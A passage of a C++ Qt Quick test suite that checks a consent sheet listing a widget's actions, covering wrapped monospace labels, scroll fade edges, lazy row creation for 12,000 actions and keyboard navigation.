    if (item->objectName() == "actionCommand") labels.append(item);
    for (auto* child : item->childItems()) visit(child);
  };
  visit(view->find("consentActions"));
  ASSERT_EQ(labels.size(), 2);
  int continued = 0;
  for (auto* label : labels) {
    const QFontMetricsF metrics(label->property("font").value<QFont>());
    for (auto glyph : {u'W', u'-', u' ', u'm'})
      EXPECT_EQ(metrics.horizontalAdvance(QChar(glyph)), metrics.horizontalAdvance(QChar(u'i'))) << char(glyph);
    const auto lines = shown(label).split('\n');
    ASSERT_GE(lines.size(), 3) << "long enough to wrap";
    EXPECT_GE(label->height(), lines.size() * metrics.height()) << "every line in view";
    for (qsizetype i = 0; i < lines.size(); ++i) {
      EXPECT_LE(metrics.horizontalAdvance(QString(lines[i]).remove(QRegularExpression(" +$"))), label->width())
          << lines[i].toStdString();
      if (i + 1 == lines.size()) continue;
      continued += lines[i].endsWith(QChar(0x21A9));
      EXPECT_TRUE(lines[i].endsWith(' ') || lines[i].endsWith(QChar(0x21A9)))
          << "a line ends inside a word with no sign: " << lines.join("|").toStdString();
    }
  }
  EXPECT_GE(continued, 1) << "the long path goes on past a line";
}

// A list longer than the sheet scrolls under clean edges: a row scrolled
// past either edge fades out there, clear of the text beyond.
TEST_F(ConsentSheetView, RowsScrolledPastAnEdgeFadeOutClearOfTheTextBeyond) {
  std::vector<ActionDefinition> actions;
  for (int i = 0; i < 30; ++i) {
    actions.push_back(
        {.actionId = "a" + std::to_string(i), .capability = WidgetCapability::launchApp("App " + std::to_string(i))});
  }
  const auto id = *controller().core.parts().store->publish("Many", "<p>many</p>");
  EXPECT_TRUE(controller().core.parts().store->setActions(id, actions));
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
  auto* list = view->find("consentActions");
  auto* description = view->find("consentDescription");
  ASSERT_TRUE(list && description);
  EXPECT_GE(onScreen(list).top() - onScreen(description).bottom(), 8) << "the rows end clear of the description";
  EXPECT_EQ(view->find("topFade"), nullptr) << "nothing lies above the first row";
  ASSERT_NE(view->find("bottomFade"), nullptr) << "more rows lie below";

  // The mouse wheel, a few notches down, then all the way.
  ulong time = 1000;
  const auto wheel = [&](int notches) {
    const QPointF at = onScreen(list).center();
    for (int notch = 0; notch < notches; ++notch) {
      QWheelEvent event(at, view->window().mapToGlobal(at), QPoint(), QPoint(0, -120), Qt::NoButton, Qt::NoModifier,
                        Qt::NoScrollPhase, false);
      event.setTimestamp(time += 200);
      QCoreApplication::sendEvent(&view->window(), &event);
      EXPECT_TRUE(QTest::qWaitFor([&] { return !list->property("moving").toBool(); }));
    }
    view->settle();
  };

  wheel(1);
  ASSERT_GT(list->property("contentY").toDouble(), 0);
  auto* top = view->find("topFade");
  ASSERT_NE(top, nullptr) << "rows lie above now";
  EXPECT_EQ(onScreen(top).top(), onScreen(list).top()) << "the fade starts where the rows are cut";
  EXPECT_NE(view->find("bottomFade"), nullptr);
  wheel(10);
  EXPECT_NE(view->find("topFade"), nullptr);
  EXPECT_EQ(view->find("bottomFade"), nullptr) << "the last row shows whole";
}

// A widget of as many tiny actions as the hub takes in one publish brings
// its sheet up as one of a few does: the list makes only the rows in view.
// Tab reaches each "Show all" in order, rows not made yet included, then
// the answers, and round; End scrolls to the last row and Home back; Allow
// by keys grants every action.
TEST_F(ConsentSheetView, ThousandsOfActionsBringTheSheetUpAndItAnswersByKeys) {
  constexpr int count = 12000;
  // Past the room the rows share, a command of 600 characters shows its head and tail.
  const std::vector<int> cutRows = {3000, 7000, count - 1};
  std::vector<ActionDefinition> actions;
  for (int index = 0; index < count; ++index) {
    const auto number = std::to_string(index);
    const bool cut = std::find(cutRows.begin(), cutRows.end(), index) != cutRows.end();
    actions.push_back({.actionId = "a" + std::string(5 - number.size(), '0') + number,
                       .capability = WidgetCapability::rawCommand(
                           cut ? "echo" + repeated(" ok", 200) + " ; touch ~/" + number : "x" + number)});
  }
  auto& store = *controller().core.parts().store;
  const auto id = *store.publish("Tiny", "<p>t</p>");
  ASSERT_TRUE(store.setActions(id, actions));

  const Deadline deadline(std::chrono::seconds(60), "bringing up and answering the sheet of 12,000 actions");
  show();
  controller().core.refresh();
  ASSERT_TRUE(until([&] { return view->find("allow") != nullptr; }));
  auto* list = view->find("consentActions");
  ASSERT_TRUE(list);
  EXPECT_EQ(list->property("count").toInt(), count);
  int made = 0;
  std::function<void(QQuickItem*)> countMade = [&](QQuickItem* item) {
    made += item->objectName() == "actionSummary";
    for (auto* child : item->childItems()) countMade(child);
  };
  countMade(list);
  EXPECT_LT(made, 100) << "rows made out of view";

  const auto holder = [&] { return view->window().activeFocusItem(); };
  const auto showAllOf = [&](int index) {
    auto* row = madeRow(index);
    return row ? row->property("showAll").value<QQuickItem*>() : nullptr;
  };
  for (const auto index : cutRows) {
    view->type(Qt::Key_Tab);
    ASSERT_TRUE(holder());
    EXPECT_EQ(holder(), showAllOf(index)) << index;
    EXPECT_TRUE(onScreen(list).contains(onScreen(holder()))) << index;
  }
  for (const QString name : {"notNow", "allow"}) {
    view->type(Qt::Key_Tab);
    EXPECT_EQ(holder()->objectName(), name);
  }
  view->type(Qt::Key_Tab);
  EXPECT_EQ(holder(), showAllOf(cutRows.front())) << "Tab goes round";
  view->type(Qt::Key_Backtab);
  EXPECT_EQ(holder()->objectName(), "allow");
  view->type(Qt::Key_Backtab);
  view->type(Qt::Key_Backtab);
  EXPECT_EQ(holder(), showAllOf(cutRows.back())) << "Backtab goes back";

  view->type(Qt::Key_End);
  EXPECT_TRUE(list->property("atYEnd").toBool());
  auto* last = madeRow(count - 1);
  ASSERT_TRUE(last);
  EXPECT_TRUE(onScreen(list).contains(onScreen(last)));
  const auto lastText = rowText(last);
  EXPECT_TRUE(lastText.startsWith("Run any command: echo ok ok ")) << lastText.toStdString();
  EXPECT_TRUE(lastText.contains("more characters not shown")) << lastText.toStdString();
  EXPECT_TRUE(lastText.endsWith(" ; touch ~/" + QString::number(count - 1))) << lastText.toStdString();
  view->type(Qt::Key_Home);
  EXPECT_TRUE(list->property("atYBeginning").toBool());
  view->type(Qt::Key_PageDown);
  EXPECT_DOUBLE_EQ(list->property("contentY").toDouble() - list->property("originY").toDouble() +
                       list->property("topMargin").toDouble(),
                   list->height())
      << "a page down";
  view->type(Qt::Key_PageUp);
  auto* first = madeRow(0);
  ASSERT_TRUE(first);
  EXPECT_TRUE(onScreen(list).contains(onScreen(first)));
  EXPECT_EQ(rowText(first), "Run any command: x0");

  ASSERT_TRUE(tabTo("allow"));
  view->type(Qt::Key_Return);
  ASSERT_TRUE(until([&] { return controller().consent.actionStatus().value().at(id).consented; }));
  EXPECT_EQ(controller().consent.actionStatus().value().at(id).actions.size(), static_cast<std::size_t>(count));
  EXPECT_EQ(view->find("allow"), nullptr);
}

}  // namespace
}  // namespace dovel::test
